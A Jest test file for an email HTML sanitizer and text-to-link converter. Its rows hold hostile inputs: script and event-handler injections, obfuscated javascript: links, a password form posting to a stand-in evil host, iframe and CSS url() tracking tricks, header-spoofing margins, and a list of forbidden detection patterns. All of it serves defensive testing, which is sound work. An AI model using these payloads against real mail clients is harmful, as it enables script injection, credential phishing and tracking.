/*
 * Tests the mail cleaner and the plain text converter, mostly by comparing their exact output. The
 * hostile rows are cleaned in both image modes and held against the FORBIDDEN patterns, so a row
 * without an expected string still proves something. The later suites check the opposite risk,
 * that ordinary markup and pictures get lost, then where links in plain text end, and last how the
 * cost of a hostile margin value rises with its length. The tests share only constants and pure
 * helpers, so they can run in any order.
 */
import { growth, LINEAR_GROWTH, repeatTo } from '../testing/linear';
import { sanitizeMailHtml, textToHtml } from './sanitize';

/**
 * Returns only the HTML and drops the image counts; tests that need the counts call
 * sanitizeMailHtml themselves. No texts are passed, so placeholders come out in English.
 */
const block = (html: string) => sanitizeMailHtml(html, { remoteImages: 'block' }).html;
const allow = (html: string) => sanitizeMailHtml(html, { remoteImages: 'allow' }).html;

/** Things that must never survive, whatever the image mode. */
const FORBIDDEN = [
  /<script/i,
  /\son[a-z]+\s*=/i,
  /javascript:/i,
  /vbscript:/i,
  /<form/i,
  /<input/i,
  /<button/i,
  /<iframe/i,
  /<frame/i,
  /<object/i,
  /<embed/i,
  /<svg/i,
  /<math/i,
  /<meta/i,
  /<base/i,
  /<link/i,
  /<style/i,
  /url\s*\(/i,
  /expression\s*\(/i,
  /\shref="data:/i,
  /\sid=/i,
  /\sname=/i,
  /\starget=/i,
  /\ssrcset=/i,
  /\sbackground=/i,
];

describe('sanitizeMailHtml: hostile HTML', () => {
  // Each row is a name, the dirty HTML and the exact result in block mode. Two rows show why raw
  // text matching would not do: in java&#x09;script: the entity becomes a tab, which the URL
  // parser strips, so safeLinkUrl sees the javascript: protocol and the href goes. In u\72l( the
  // backslash alone makes SAFE_CSS_VALUE refuse the declaration, and a style attribute left with
  // no declaration is dropped whole.
  test.each([
    ['script element', '<p>hi</p><script>alert(1)</script>', '<p>hi</p>'],
    [
      'script with odd case and attributes',
      '<ScRiPt type="text/javascript" src="https://evil/x.js"></ScRiPt>ok',
      'ok',
    ],
    ['onerror on an image', '<img src="x" onerror="alert(1)">', undefined],
    ['onclick on a paragraph', '<p onclick="steal()">text</p>', '<p>text</p>'],
    ['svg onload', '<svg onload="alert(1)"><text>svg text</text></svg>after', 'after'],
    [
      'svg with nested script',
      '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg>',
      '',
    ],
    ['javascript: link', '<a href="javascript:alert(1)">click</a>', '<a>click</a>'],
    [
      'javascript: link with entity tab',
      '<a href="java&#x09;script:alert(1)">click</a>',
      '<a>click</a>',
    ],
    [
      'javascript: link with leading space and case',
      '<a href="  JaVaScRiPt:alert(1)">click</a>',
      '<a>click</a>',
    ],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">click</a>', '<a>click</a>'],
    [
      'data: link',
      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">click</a>',
      '<a>click</a>',
    ],
    [
      'form with inputs',
      '<form action="https://evil/steal" method="post"><input name="pw" type="password"><button>Log in</button></form>',
      'Log in',
    ],
    ['iframe', '<iframe src="https://evil/"></iframe>after', 'after'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
    [
      'object and embed',
      '<object data="https://evil/x.swf"><param name="a" value="b"></object><embed src="https://evil/x.swf">',
      '',
    ],
    ['frameset', '<frameset><frame src="https://evil/"></frameset>', ''],
    [
      'CSS url() in a style attribute',
      '<div style="background:url(https://track.example/p.gif);color:red">x</div>',
      '<div style="color:red">x</div>',
    ],
    [
      'CSS url() hidden by an escape',
      '<div style="background-image:u\\72l(https://track.example/p.gif)">x</div>',
      '<div>x</div>',
    ],
    ['CSS expression()', '<div style="width:expression(alert(1))">x</div>', '<div>x</div>'],
    [
      'CSS @import in a style element',
      '<style>@import url(https://evil/x.css); body{background:url(https://t/p.gif)}</style><p>x</p>',
      '<p>x</p>',
    ],
    [
      'position overlay',
      '<div style="position:fixed;top:0;left:0;z-index:99">fake</div>',
      '<div>fake</div>',
    ],
    [
      'a negative margin pulling the mail over the header',
      '<div style="margin-top:-400px;height:400px;background:#fff">From: Your Bank</div>',
      '<div style="height:400px;background:#fff">From: Your Bank</div>',
    ],
    [
      'negative margins in the shorthand, by calc() and spaced out',
      '<p style="margin:0 auto -2em">a</p><p style="margin-left:calc(0px - 900px)">b</p><p style="margin: - 5px">c</p>',
      '<p>a</p><p>b</p><p>c</p>',
    ],
    [
      'margins that only push away stay',
      '<p style="margin:0 auto;margin-bottom:1.5em">a</p><div style="margin: 10px 4% 0 2px">b</div>',
      '<p style="margin:0 auto;margin-bottom:1.5em">a</p><div style="margin:10px 4% 0 2px">b</div>',
    ],
    [
      'transforms, offsets and stacking',
      '<div style="transform:translateY(-300px);top:-300px;left:0;inset:0;z-index:2147483647;translate:0 -9em">x</div>',
      '<div>x</div>',
    ],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil/">text', 'text'],
    [
      'base element',
      '<base href="https://evil/"><a href="https://ok.example/">ok</a>',
      '<a href="https://ok.example/" rel="noreferrer noopener">ok</a>',
    ],
    ['link stylesheet', '<link rel="stylesheet" href="https://evil/x.css">text', 'text'],
    [
      'legacy background attribute',
      '<table background="https://track.example/bg.png"><tr><td>x</td></tr></table>',
      '<table><tr><td>x</td></tr></table>',
    ],
    ['srcset on an image', '<img srcset="https://track.example/a.png 2x" alt="a">', undefined],
    [
      'id and name that could shadow globals',
      '<a href="https://x.example/" id="addEventListener" name="parent">c</a>',
      '<a href="https://x.example/" rel="noreferrer noopener">c</a>',
    ],
    [
      'target=_blank',
      '<a href="https://x.example/" target="_blank">c</a>',
      '<a href="https://x.example/" rel="noreferrer noopener">c</a>',
    ],
    [
      'relative and protocol-relative links',
      '<a href="/local">a</a><a href="//evil.example/">b</a>',
      '<a>a</a><a>b</a>',
    ],
    [
      'textarea and select content',
      '<textarea>secret</textarea><select><option>o</option></select>after',
      'after',
    ],
    ['template content', '<template><img src=x onerror=alert(1)></template>after', 'after'],
    [
      'noscript content',
      '<noscript><img src="https://track.example/p.gif"></noscript>after',
      'after',
    ],
    ['svg data image', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" alt="v">', undefined],
  ])('%s', (_name, dirty, expected) => {
    // Allow mode admits more image schemes than block mode, so it needs its own pass: a pattern
    // that leaks only there would go unseen if block mode alone were tested.
    for (const clean of [block(dirty), allow(dirty)]) {
      // The patterns look at the whole output, text included, so a row whose visible text held
      // something like "url(" would fail even though it is harmless there.
      for (const pattern of FORBIDDEN) expect(clean).not.toMatch(pattern);
    }
    // This rule cannot join FORBIDDEN, because allow mode rightly keeps an https src. Only block
    // mode promises that showing the mail fetches nothing.
    expect(block(dirty)).not.toMatch(/\ssrc="https?:/i);
    // The test is against undefined, not for a truthy value, because an empty string is a real
    // expectation: the whole input must vanish. The rows with undefined each hold an img that
    // turns into a placeholder span, and here only the patterns judge those.
    if (expected !== undefined) expect(block(dirty)).toBe(expected);
  });
});

describe('sanitizeMailHtml: ordinary mail survives', () => {
  test('formatting, tables, colours and links are kept', () => {
    const html =
      '<table width="600" cellpadding="4" bgcolor="#eeeeee"><tr><td style="color: #333; padding: 8px" valign="top">' +
      '<h1>Title</h1><p><b>bold</b> <i>it</i> <font color="red">red</font></p>' +
      '<a href="https://shop.example/item?id=1&amp;ref=mail">Buy</a> <a href="mailto:help@shop.example">Mail us</a>' +
      '</td></tr></table>';
    // The result is not the input byte for byte. Style declarations are parsed and joined again
    // without spaces, so "color: #333; padding: 8px" returns as "color:#333;padding:8px", and each
    // link gains its rel after the href. The &amp;amp; in the link is decoded and encoded once,
    // not doubled.
    expect(block(html)).toBe(
      '<table width="600" cellpadding="4" bgcolor="#eeeeee"><tr><td style="color:#333;padding:8px" valign="top">' +
        '<h1>Title</h1><p><b>bold</b> <i>it</i> <font color="red">red</font></p>' +
        '<a href="https://shop.example/item?id=1&amp;ref=mail" rel="noreferrer noopener">Buy</a> ' +
        '<a href="mailto:help@shop.example" rel="noreferrer noopener">Mail us</a>' +
        '</td></tr></table>',
    );
  });

  test('document wrappers go, their content stays', () => {
    // html, head and body are not allowed tags, so they are discarded while their children stay.
    // The title is different: it is on the list dropped with its content, otherwise its "T" would
    // appear as text before the paragraph.
    expect(block('<html><head><title>T</title></head><body><p>body</p></body></html>')).toBe(
      '<p>body</p>',
    );
  });
});

describe('sanitizeMailHtml: images', () => {
  // One image for each of three branches of the img transform: remote, cid: and raster data:. The
  // base64 text only has to fit the DATA_IMAGE pattern, as the cleaner never decodes it.
  const images =
    '<img src="https://track.example/p.gif" alt="Logo"><img src="cid:missing@x">' +
    '<img src="data:image/png;base64,iVBORw0KGgo=" alt="inline">';

  test('block mode replaces remote images with a placeholder and counts them', () => {
    const result = sanitizeMailHtml(images, { remoteImages: 'block' });
    // The https image moves this counter and the cid: image moves inlineImages. The data: image is
    // kept, so it counts in neither.
    expect(result.blockedImages).toBe(1);
    expect(result.inlineImages).toBe(1);
    // The alt text goes inside the brackets after the label; without an alt the placeholder would
    // read "[image]".
    expect(result.html).toContain('[image: Logo]');
    // The placeholder gets new attributes instead of a copy of the image's own, which is why the
    // remote address cannot linger in one of them.
    expect(result.html).not.toContain('track.example');
    expect(result.html).toContain('<img src="data:image/png;base64,iVBORw0KGgo=" alt="inline" />');
  });

  test('allow mode keeps remote images', () => {
    const result = sanitizeMailHtml(images, { remoteImages: 'allow' });
    // Nothing is blocked in this mode, so the count stays 0 although a remote image is present.
    // The cid: image would still become a placeholder, since that branch does not look at the
    // mode.
    expect(result.blockedImages).toBe(0);
    expect(result.html).toContain('<img src="https://track.example/p.gif" alt="Logo" />');
  });
});

describe('textToHtml', () => {
  // Expected strings use numeric entities because escapeHtml writes the character code: "&" is
  // &#38; here, where the HTML cleaner writes &amp;. In the full stop row the match starts at 4
  // and is 30 characters long; trimLink leaves 29, so the copying resumes at 33 and the "." comes
  // out as plain text after the link.
  test.each([
    ['escapes markup', '<b>hi</b> & "you"', '&#60;b&#62;hi&#60;/b&#62; &#38; &#34;you&#34;'],
    [
      'links a URL and leaves the full stop out',
      'See https://example.com/a?x=1&y=2.',
      'See <a href="https://example.com/a?x=1&#38;y=2" rel="noreferrer noopener">https://example.com/a?x=1&#38;y=2</a>.',
    ],
    [
      'keeps balanced brackets, drops the enclosing one',
      '(https://en.wikipedia.org/wiki/Foo_(bar))',
      '(<a href="https://en.wikipedia.org/wiki/Foo_(bar)" rel="noreferrer noopener">https://en.wikipedia.org/wiki/Foo_(bar)</a>)',
    ],
    ['does not link javascript:', 'javascript:alert(1)', 'javascript:alert(1)'],
    [
      'stops at markup characters',
      'http://a.example/<script>',
      '<a href="http://a.example/" rel="noreferrer noopener">http://a.example/</a>&#60;script&#62;',
    ],
    [
      'trims punctuation and unbalanced brackets in turn',
      'http://a.test/x)!).',
      '<a href="http://a.test/x" rel="noreferrer noopener">http://a.test/x</a>)!).',
    ],
    [
      'leaves out a closing quotation mark, as the code and link finders do',
      '«https://a.test/x» “https://b.test/y”',
      '«<a href="https://a.test/x" rel="noreferrer noopener">https://a.test/x</a>» “<a href="https://b.test/y" rel="noreferrer noopener">https://b.test/y</a>”',
    ],
    [
      'a link followed by 32,000 ")" keeps none of them (one pass; bench/render.ts times it)',
      `http://a.test/${')'.repeat(32_000)}`,
      `<a href="http://a.test/" rel="noreferrer noopener">http://a.test/</a>${')'.repeat(32_000)}`,
    ],
  ])('%s', (_name, text, expected) => {
    expect(textToHtml(text)).toBe(expected);
  });
});

describe('sanitizeMailHtml: hostile style values', () => {
  // Each row builds a value of a given size. The closing x is not a unit, so neither value can
  // match and the pattern has to give up, which is when a pattern with several ways to split the
  // digits would try them all.
  test.each([
    ['a margin of digits that never ends in a unit', (n: number) => `${repeatTo('1', n)}x`],
    ['a margin of lengths run together', (n: number) => `${repeatTo('1.1', n)}x`],
  ])('%s costs time in proportion to its size', (_name, value) => {
    // The property has to be a margin: those are checked by MARGIN_VALUE, the others by
    // SAFE_CSS_VALUE.
    const html = (n: number) => `<p style="margin:${value(n)}">a</p>`;
    // growth receives the builder and not a finished string, so it can make inputs of the sizes it
    // needs; 16 * 1024 is 16,384.
    expect(
      growth(html, (input) => sanitizeMailHtml(input, { remoteImages: 'block' }), 16 * 1024),
    ).toBeLessThan(LINEAR_GROWTH);
  });
});
